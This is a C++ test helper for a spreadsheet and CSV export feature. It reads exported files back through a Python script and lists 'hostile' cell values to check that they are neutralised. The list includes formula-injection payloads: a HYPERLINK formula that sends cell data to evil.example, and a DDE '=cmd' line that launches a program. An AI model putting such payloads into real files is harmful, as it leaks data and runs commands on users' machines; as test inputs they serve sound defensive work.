/*
 * Hands an exported file to a Python script and turns the JSON it prints, an array of rows of cell
 * objects, into `ReadRows`. The texts to export come with the form expected in each kind of file,
 * so a test can compare the cells read back with them.
 */
#include "ExportReadBack.h"

#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <gtest/gtest.h>

ReadRows readExport(const QString& kind, const QString& path)
{
    QProcess reader;
    reader.start(QStringLiteral("python3"), {QStringLiteral(EXPORT_READER), kind, path});
    reader.waitForFinished(-1);
    const QByteArray out = reader.readAllStandardOutput();
    EXPECT_EQ(reader.exitCode(), 0) << reader.readAllStandardError().constData();
    ReadRows rows;
    // Output that is no JSON array gives no rows, so a failed reader also shows as an empty
    // result.
    for (const QJsonValue& row : QJsonDocument::fromJson(out).array()) {
        QList<ReadCell> cells;
        for (const QJsonValue& c : row.toArray())
            cells.append({c[QStringLiteral("text")].toString(), c[QStringLiteral("asText")].toBool(), c[QStringLiteral("formula")].toBool()});
        rows.append(cells);
    }
    return rows;
}

std::vector<HostileText> hostileTexts()
{
    auto same = [](const char* what, const QString& value) { return HostileText{what, value, value, value, value}; };
    const QString hyperlink = QStringLiteral("=HYPERLINK(\"http://evil.example/?\"&A2,\"点我\")");
    // A value past a cell with a character of two UTF-16 units across the cut: a cell
    // keeps the halves together, the encrypted list's field (64 KB of GB18030) just
    // holds the character.
    const QString longValue = QString(32766, QChar(u'长')) + QStringLiteral("😀") + QString(7232, QLatin1Char('x'));
    // The last entry has 32766 + 2 + 7232 = 40000 UTF-16 units. In GB18030 the 32766 characters
    // take 65532 bytes and the emoji four more, 65536 in all, so `inList` keeps the emoji while
    // `inSheet` and `inCsv` end before it.
    return {
        {"a formula with a comma", hyperlink, hyperlink, hyperlink, QString(hyperlink).replace(',', QStringLiteral("，"))},
        same("a command", QStringLiteral("=cmd|' /C calc'!A0")),
        same("a plus", QStringLiteral("+SUM(1+2)")),
        same("a minus", QStringLiteral("-2+3")),
        same("an at", QStringLiteral("@SUM(1)")),
        same("a tab", QStringLiteral("\t=1+1")),
        same("leading zeros", QStringLiteral("0012345")),
        same("twenty digits", QStringLiteral("12345678901234567890")),
        same("an exponent", QStringLiteral("1E+05")),
        {"characters GBK lacks", QStringLiteral("한글😀𠮷ğ地址"), QStringLiteral("한글😀𠮷ğ地址"), QStringLiteral("?????地址"),
         QStringLiteral("한글😀𠮷ğ地址"), false, true},
        {"line breaks", QStringLiteral("第一行\n第二行\n=1"), QStringLiteral("第一行\n第二行\n=1"),
         QStringLiteral("第一行\n第二行\n=1"), QStringLiteral("第一行 第二行 =1")},
        {"past a cell", longValue, QString(32766, QChar(u'长')), QString(32766, QChar(u'长')),
         QString(32766, QChar(u'长')) + QStringLiteral("😀"), true},
    };
}
